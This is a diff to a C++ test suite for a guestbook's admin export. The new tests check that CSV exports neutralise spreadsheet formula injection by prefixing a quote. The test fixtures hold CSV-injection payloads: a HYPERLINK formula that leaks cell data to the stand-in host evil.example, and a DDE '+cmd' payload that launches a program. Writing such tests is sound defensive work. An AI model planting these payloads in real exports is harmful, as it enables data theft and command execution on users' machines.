@@ -31,15 +31,33 @@ const Entry Quoting{.name = "Smith, \"Jo\"",
                     .comment = "Said \"hi\", then \\left\\",
                     .password = "jopw"};
 
-// Five entries: Ann live, Bob deleted by his visitor, markup, quoting and
-// hidden; the last one holds control bytes the guestbook never writes but
+// Cells a spreadsheet would run as formulas.
+const Entry Formulas{.name = "=HYPERLINK(\"http://evil.example/?\"&A1,\"c\")",
+                     .address = "x",
+                     .city = "@SUM(1+1)",
+                     .state = "x",
+                     .country = "x",
+                     .postal = "x",
+                     .phone = "x",
+                     .email = "-2+3",
+                     .fax = "tab",
+                     .webPage = "x",
+                     .comment = "+cmd|' /C calc'!A0",
+                     .password = "=pw"};
+
+// Only what must be given: the guestbook stores "No Entry" for the rest.
+const Entry Quiet{.name = "Quiet", .password = "qpw"};
+
+// Seven entries: Ann live, Bob deleted by his visitor, markup, quoting,
+// hidden, one with every optional field left empty and one of formulas.
+// The hidden one holds control bytes the guestbook never writes but
 // another program might.
 struct ExportBook {
     ScratchDirectory dir;
     std::string table() const { return guestbook::TablePath(dir.path()).string(); }
     ExportBook() {
         for (const Entry& entry :
-             {sample::Ann, sample::Bob, sample::Markup, Quoting, sample::Ann}) {
+             {sample::Ann, sample::Bob, sample::Markup, Quoting, sample::Ann, Quiet, Formulas}) {
             guestbook::SignBook(dir.path(), entry);
         }
         guestbook::PostFunction(dir.path(), "DELETE", {{"PAGE", "2"}, {"PASSWORD", "bobpw"}});
@@ -53,6 +71,36 @@ struct ExportBook {
         WriteFileBytes(table(), bytes);
     }
 };
+
+// What a CSV cell holds of a value: a "'" before what a spreadsheet would
+// take for a formula, and a control byte as "?".
+std::string CsvCell(const std::string& value) {
+    std::string cell =
+        !value.empty() && std::string_view("=+-@\t\r").find(value[0]) != std::string_view::npos
+            ? "'"
+            : "";
+    for (char c : value) {
+        const auto byte = static_cast<unsigned char>(c);
+        cell += byte < 0x20 || byte == 0x7F ? '?' : c;
+    }
+    return cell;
+}
+
+// The values as an export gives them: an optional field left empty is
+// empty; CSV cells as CsvCell makes them, JSON strings exact.
+std::vector<std::string> Exported(const guestbook::TableRecord& record, const std::string& format,
+                                  bool withPasswords) {
+    std::vector<std::string> values(record.values.begin(), record.values.end() - 1);
+    if (withPasswords)
+        values.push_back(record.values[13]);
+    for (std::size_t i = 0; i < values.size(); ++i) {
+        if (i >= 3 && i <= 12 && values[i] == "No Entry")
+            values[i].clear();
+        if (format == "csv")
+            values[i] = CsvCell(values[i]);
+    }
+    return values;
+}
 
 std::string StatusOf(const guestbook::TableRecord& record) {
     if (record.flag != '*')
@@ -79,9 +127,8 @@ void ExpectExportMatchesDbfread(const ExportBook& book, const std::string& forma
     for (std::size_t i = 0; i < theirs.records.size(); ++i) {
         const guestbook::TableRecord& record = theirs.records[i];
         std::vector<std::string> wanted{std::to_string(i + 1), StatusOf(record)};
-        wanted.insert(wanted.end(), record.values.begin(), record.values.end() - 1);
-        if (withPasswords)
-            wanted.push_back(record.values[13]);
+        const std::vector<std::string> values = Exported(record, format, withPasswords);
+        wanted.insert(wanted.end(), values.begin(), values.end());
         EXPECT_EQ(exported.rows[i], wanted) << format << " entry " << i + 1;
     }
 }
@@ -144,6 +191,57 @@ TEST(AdminExport, AnEmptyTableExportsNoEntries) {
               "record,status,date,time,name,address,city,state,country,postal,phone,email,fax,"
               "webpage,comment\r\n");
     EXPECT_EQ(RunAdmin({table, "list"}).output, "");
+}
+
+// An optional field left empty is stored as "No Entry", which nobody
+// typed: empty cells and strings in exports, "No Entry" where people read.
+TEST(AdminExport, EmptyFieldsAreEmptyCells) {
+    ExportBook book;
+    const std::string empties = ",,,,,,,,,";
+    const AdminResult csv = RunAdmin({book.table(), "export"});
+    EXPECT_NE(csv.output.find("\r\n6,live,2026/07/04,09:05:30,Quiet" + empties + ",\r\n"),
+              std::string::npos)
+        << csv.output;
+    EXPECT_EQ(csv.output.find("No Entry"), std::string::npos);
+    EXPECT_EQ(RunAdmin({book.table(), "list", "--format", "csv"}).output, csv.output);
+    const AdminResult json = RunAdmin({book.table(), "export", "--format", "json"});
+    EXPECT_NE(json.output.find("\"name\": \"Quiet\", \"address\": \"\", \"city\": \"\""),
+              std::string::npos)
+        << json.output;
+    EXPECT_EQ(json.output.find("No Entry"), std::string::npos);
+    const AdminResult shown = RunAdmin({book.table(), "show", "6"});
+    EXPECT_NE(shown.output.find("\nAddress         No Entry\n"), std::string::npos) << shown.output;
+}
+
+// A spreadsheet opening the CSV runs none of it; JSON keeps every value.
+// Another program may have written a tab or a carriage return first.
+TEST(AdminExport, CsvCellsThatWouldRunAsFormulasGetAQuote) {
+    ExportBook book;
+    std::string bytes = ReadFileBytes(book.table());
+    const std::uint32_t fax = expected::RecordOffset(7) + 1 + 10 + 8 + 40 + 40 + 20 * 5 + 40;
+    bytes[fax] = '\t';
+    bytes[fax + 20] = '\r';
+    WriteFileBytes(book.table(), bytes);
+    const std::string row =
+        "\r\n7,live,2026/07/04,09:05:30,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"c\","
+        "x,'@SUM(1+1),x,x,x,x,'-2+3,'?ab,'?,'+cmd|' /C calc'!A0\r\n";
+    for (const std::vector<std::string>& words :
+         {std::vector<std::string>{"export"},
+          std::vector<std::string>{"list", "--format", "csv"}}) {
+        std::vector<std::string> run{book.table()};
+        run.insert(run.end(), words.begin(), words.end());
+        const AdminResult csv = RunAdmin(run);
+        EXPECT_NE(csv.output.find(row), std::string::npos) << words[0] << csv.output;
+    }
+    const AdminResult passwords = RunAdmin({book.table(), "export", "--with-passwords"});
+    EXPECT_NE(passwords.output.find("'+cmd|' /C calc'!A0,'=pw\r\n"), std::string::npos);
+    const AdminResult json = RunAdmin({book.table(), "export", "--format", "json"});
+    EXPECT_NE(json.output.find("\"name\": \"=HYPERLINK(\\\"http://evil.example/?\\\"&A1,\\\"c\", "
+                               "\"address\": \"x\", \"city\": \"@SUM(1+1)\""),
+              std::string::npos)
+        << json.output;
+    EXPECT_NE(json.output.find("\"email\": \"-2+3\", \"fax\": \"\\u0009ab\""), std::string::npos);
+    EXPECT_NE(json.output.find("\"comment\": \"+cmd|' /C calc'!A0\""), std::string::npos);
 }
 
 }  // namespace
